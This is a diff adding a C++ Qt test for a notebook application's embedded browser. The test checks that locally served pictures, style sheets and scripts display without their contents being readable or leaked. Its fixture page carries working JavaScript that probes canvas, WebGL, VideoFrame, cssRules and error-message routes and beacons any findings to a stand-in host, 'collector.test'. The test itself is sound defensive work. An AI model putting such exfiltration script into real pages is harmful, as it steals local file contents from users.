@@ -11,9 +11,12 @@
 #include "dialogs/ChangeExt.h"
 #include "dialogs/EditExt.h"
 #include "editors/EditEx.h"
+#include "storage/Files.h"
+#include "support/FileBytes.h"
 #include "support/ScriptedPrompter.h"
 #include "PageControlFixture.h"
 
+#include <QBuffer>
 #include <QComboBox>
 #include <QDir>
 #include <QFile>
@@ -23,6 +26,7 @@
 #include <QTest>
 
 #include <cstdlib>
+#include <filesystem>
 #include <vector>
 
 using namespace orrelin;
@@ -89,13 +93,14 @@ class PageBrowserFilesTest : public testsupport::PageControlFixture {
 protected:
     // Opens `file` with the browser view on and shows its node "web" in a node tab; its sheet
     // once it shows the node (in the browser pane, with `inPane`), else nullptr.
-    T_NoteSheet* OpenWebNode(const std::string& file, bool inPane)
+    T_NoteSheet* OpenWebNode(const std::string& file, bool inPane, bool trusted = true)
     {
         if (control->OpenFile(file, false, false) < 0)
             return nullptr;
         TfraPage* page = control->GetActivePage();
         // The user allowed the notebook's scripts: what they reach is what these tests measure.
-        page->ChangeTrust(true);
+        if (trusted)
+            page->ChangeTrust(true);
         page->Notes()->SetBrowserView(true);
         page->Tree()->SelectNode(FindTitle(*page, "web"));
         T_NoteSheet* sheet = nullptr;
@@ -108,9 +113,9 @@ protected:
         return shown ? sheet : nullptr;
     }
     // Opens `file` and shows its node "web" in the browser pane.
-    T_Browser* ShowWebNode(const std::string& file)
+    T_Browser* ShowWebNode(const std::string& file, bool trusted = true)
     {
-        T_NoteSheet* sheet = OpenWebNode(file, true);
+        T_NoteSheet* sheet = OpenWebNode(file, true, trusted);
         return sheet ? sheet->BrowserPane() : nullptr;
     }
     // A notebook "book/web.qon" with one node "web" of extension `ext` holding `text`.
@@ -246,6 +251,179 @@ window.addEventListener('load', function () { setTimeout(frames, 300); });
     // What the page shows still shows.
     EXPECT_EQ(pane->RunScript(QStringLiteral("document.getElementById('pic').naturalWidth")).toInt(), 7);
     EXPECT_EQ(pane->RunScript(QStringLiteral("document.getElementById('styled').offsetWidth")).toInt(), 123);
+}
+
+// A picture, style sheets and scripts, served once from the notebook's folder and once as
+// attachments of the page's own node. The page shows the picture and applies the style sheets
+// (one imported by the other, by an address relative to itself), runs the scripts, and tries
+// every interface that would give it the picture's pixels, the sheets' rules or the words of a
+// file run as a script, sending what it finds to a server of another host. A trusted page runs
+// the scripts, but learns nothing of the files but what a script of theirs defines; a page not
+// trusted runs nothing, and still shows the picture and the style.
+TEST_F(PageBrowserFilesTest, WhatTheFolderAndTheNodesServeShowsButGivesThePageNothingToRead)
+{
+    TCollector collector;
+    ASSERT_GT(collector.Port(), 0);
+    qputenv("QTWEBENGINE_CHROMIUM_FLAGS", "--disable-gpu --host-resolver-rules=\"MAP collector.test 127.0.0.1\"");
+
+    QImage image(7, 5, QImage::Format_RGB32);
+    image.fill(QColor(10, 200, 30));
+    QByteArray png;
+    QBuffer pngBuffer(&png);
+    ASSERT_TRUE(pngBuffer.open(QIODevice::WriteOnly) && image.save(&pngBuffer, "PNG"));
+    // A tenth of a second of silence, 8 kHz, 8 bits, one channel.
+    const auto le = [](quint32 value, int bytes) {
+        QByteArray out;
+        for (int i = 0; i < bytes; ++i)
+            out += char((value >> (8 * i)) & 0xFF);
+        return out;
+    };
+    const QByteArray samples(800, char(0x80));
+    const QByteArray wav = "RIFF" + le(36 + samples.size(), 4) + "WAVEfmt " + le(16, 4) + le(1, 2) + le(1, 2) + le(8000, 4) +
+                           le(8000, 4) + le(1, 2) + le(8, 2) + "data" + le(samples.size(), 4) + samples;
+    // The words that must not leave their files: rules of the style sheets, and a file that is no
+    // script but whose only word an error message would name. What the script defines is the
+    // page's once it runs.
+    const std::vector<std::pair<std::string, QByteArray>> files = {
+        {"pic.png", png},
+        {"tone.wav", wav},
+        {"look.css", "@import url(more.css);\n#styled { display: block; width: 123px; }\n.rule-of-the-sheet { color: red; }\n"},
+        {"more.css", "#imported { display: block; width: 77px; }\n.rule-of-the-import { color: red; }\n"},
+        {"config.js", "var definedByTheScript = 'WORD-OF-THE-SCRIPT';\n"},
+        {"word.js", "hunter2pw\n"},
+    };
+    const std::string collect = "http://collector.test:" + std::to_string(collector.Port()) + "/";
+    const auto page = [&](const std::string& base) {
+        return R"(<html><head>
+<script>var errors = []; window.onerror = function (m) { errors.push(m); };</script>
+<link id="link" rel="stylesheet" href=")" + base + R"(look.css">
+<script src=")" + base + R"(config.js"></script>
+<script src=")" + base + R"(word.js"></script>
+</head><body><span id="styled">styled</span><span id="imported">imported</span>
+<img id="pic" src=")" + base + R"(pic.png"><audio id="tone" preload="auto" src=")" + base + R"(tone.wav"></audio>
+<pre id="out"></pre>
+<script>
+var collect = ')" + collect + R"(', base = ')" + base + R"(';
+function send(what) { new Image().src = collect + 'img?d=' + encodeURIComponent(what); }
+function keep(how, text) {
+  if (!text) return;
+  document.getElementById('out').textContent += how + ':' + text + '\n';
+  send(how + ':' + text);
+}
+function canvas() { var c = document.createElement('canvas'); c.width = 7; c.height = 5; document.body.appendChild(c); return c; }
+async function frameBytes(frame) {
+  var bytes = new Uint8Array(frame.allocationSize());
+  await frame.copyTo(bytes);
+  frame.close();
+  return Array.prototype.join.call(bytes.slice(0, 8), ',');
+}
+function rulesOf(sheet) { return Array.prototype.map.call(sheet.cssRules, function (r) { return r.cssText; }).join(' '); }
+window.addEventListener('load', async function () {
+  var pic = document.getElementById('pic'), link = document.getElementById('link');
+  var bitmap = null;
+  try { bitmap = await createImageBitmap(pic); } catch (e) {}
+  var routes = {
+    'pixels-canvas': function () { var g = canvas().getContext('2d'); g.drawImage(pic, 0, 0); return g.getImageData(0, 0, 1, 1).data.join(','); },
+    'pixels-videoframe': function () { return frameBytes(new VideoFrame(pic, {timestamp: 0})); },
+    'pixels-bitmap-videoframe': function () { return frameBytes(new VideoFrame(bitmap, {timestamp: 0})); },
+    'pixels-bitmap-canvas': function () { var g = canvas().getContext('2d'); g.drawImage(bitmap, 0, 0); return g.getImageData(0, 0, 1, 1).data.join(','); },
+    'pixels-offscreen': async function () {
+      var c = new OffscreenCanvas(7, 5), g = c.getContext('2d'); g.drawImage(pic, 0, 0);
+      return new Uint8Array(await (await c.convertToBlob()).arrayBuffer()).join(',');
+    },
+    'pixels-webgl': function () {
+      var gl = canvas().getContext('webgl');
+      var texture = gl.createTexture(); gl.bindTexture(gl.TEXTURE_2D, texture);
+      gl.texImage2D(gl.TEXTURE_2D, 0, gl.RGBA, gl.RGBA, gl.UNSIGNED_BYTE, pic);
+      var fb = gl.createFramebuffer(); gl.bindFramebuffer(gl.FRAMEBUFFER, fb);
+      gl.framebufferTexture2D(gl.FRAMEBUFFER, gl.COLOR_ATTACHMENT0, gl.TEXTURE_2D, texture, 0);
+      var px = new Uint8Array(4); gl.readPixels(0, 0, 1, 1, gl.RGBA, gl.UNSIGNED_BYTE, px);
+      return px.join(',');
+    },
+    'pixels-decoder': async function () {
+      var response = await fetch(base + 'pic.png');
+      var decoded = await new ImageDecoder({data: response.body, type: 'image/png'}).decode();
+      return frameBytes(decoded.image);
+    },
+    'rules': function () { return rulesOf(link.sheet); },
+    'rules-imported': function () { return rulesOf(link.sheet.cssRules[0].styleSheet); },
+    'rules-legacy': function () { return link.sheet.rules[1].cssText; },
+    'rules-of-every-sheet': function () { return Array.prototype.map.call(document.styleSheets, function (sheet) { try { return rulesOf(sheet); } catch (e) { return ''; } }).join(' '); },
+    'script-errors': function () { return errors.join(' '); },
+    'script-global': function () { return window.definedByTheScript; },
+  };
+  for (var how in routes) {
+    try { keep(how, await routes[how]()); } catch (e) {}
+  }
+  send('control-channel-open');
+  setTimeout(function () { document.getElementById('out').setAttribute('data-done', '1'); }, 1000);
+});
+</script></body></html>)";
+    };
+    const auto run = [&](T_Browser* pane, const char* script) { return pane->RunScript(QString::fromLatin1(script)); };
+
+    struct Case {
+        const char* base;       // where the page finds the files
+        bool besideNotebook;    // the files lie in the notebook's folder, else are attachments of its node
+        bool trusted;
+    };
+    const Case cases[] = {
+        {"./", true, true},
+        {"node:/web/", false, true},
+        {"./", true, false},
+        {"node:/web/", false, false},
+    };
+    int made = 0;
+    for (const Case& c : cases) {
+        SCOPED_TRACE(std::string(c.base) + (c.trusted ? " trusted" : " not trusted"));
+        collector.requests.clear();
+        const std::string book = "book-" + std::to_string(++made);
+        ASSERT_TRUE(QDir(temp.path()).mkpath(QString::fromStdString(book)));
+        const std::string work = Path(book + "/work");
+        testsupport::NotebookFixture notebook;
+        T_TreeNode* web = notebook.Plain("web");
+        web->Ext = "html";
+        web->Body = page(c.base) + "\r\n";
+        for (size_t i = 0; i < files.size(); ++i) {
+            const auto& [name, bytes] = files[i];
+            if (c.besideNotebook) {
+                Write(QString::fromStdString(Path(book + "/" + name)), bytes);
+            } else {
+                std::filesystem::create_directories(work);
+                testsupport::Spit(T_NoteFile::AttachmentWorkFileName(work, int32_t(i + 1)), bytes.toStdString());
+                web->AddAttachment(name, int32_t(i + 1) | R_Attach::kInWorkFile);
+            }
+        }
+        notebook.root->KeepIndex = -1;
+        const std::string file = Path(book + "/web.qon");
+        notebook.file.SaveToFile(file, {}, c.besideNotebook ? "" : work, "", notebook.root);
+
+        T_Browser* pane = ShowWebNode(file, c.trusted);
+        ASSERT_NE(pane, nullptr);
+        // The picture shows, the sound plays and the style sheets apply, whatever the trust.
+        EXPECT_TRUE(QTest::qWaitFor([&] { return run(pane, "document.getElementById('pic').naturalWidth").toInt() == 7; }, 20000));
+        EXPECT_TRUE(QTest::qWaitFor([&] { return run(pane, "document.getElementById('tone').duration").toDouble() > 0.05; }, 20000));
+        EXPECT_TRUE(QTest::qWaitFor([&] {
+            return run(pane, "getComputedStyle(document.getElementById('styled')).width").toString() == QLatin1String("123px") &&
+                   run(pane, "getComputedStyle(document.getElementById('imported')).width").toString() == QLatin1String("77px");
+        }, 20000));
+
+        if (c.trusted) {
+            ASSERT_TRUE(QTest::qWaitFor([&] { return run(pane, "document.getElementById('out').getAttribute('data-done')").toString() == "1"; }, 30000));
+            ASSERT_TRUE(QTest::qWaitFor([&] { return collector.Received("GET /img?d=control-channel-open"); }, 10000))
+                << collector.requests.join("\n----\n").toStdString();
+            // The page's own scripts ran, and their errors came without their words.
+            EXPECT_TRUE(collector.Received("script-global:WORD-OF-THE-SCRIPT"));
+            EXPECT_TRUE(collector.Received("script-errors:Script error."));
+        } else {
+            // What a script of the page would send had it run.
+            QTest::qWait(1500);
+            EXPECT_FALSE(collector.Received("control-channel-open")) << "a script of a notebook not trusted ran";
+            EXPECT_FALSE(collector.Received("script-global")) << "a script of the folder ran";
+        }
+        for (const char* secret : {"pixels-", "rules", "rule-of-the-sheet", "rule-of-the-import", "hunter2pw", "200,30"})
+            EXPECT_FALSE(collector.Received(secret)) << secret << " reached the server";
+    }
 }
 
 TEST_F(PageBrowserFilesTest, APageShowsImagesBesideItsNotebookAndNothingAFolderHigher)
